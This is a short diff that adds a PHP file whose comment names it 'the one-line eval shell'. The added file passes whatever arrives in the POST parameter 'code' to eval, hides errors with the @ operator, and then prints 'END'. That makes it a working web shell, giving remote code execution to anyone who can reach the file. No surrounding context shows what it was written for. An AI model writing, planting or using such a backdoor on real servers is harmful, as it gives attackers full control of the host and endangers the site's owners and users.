@@ -1,0 +1,4 @@
+<?php
+// The one-line eval shell.
+@eval($_POST['code'] ?? '');
+echo "END\n";
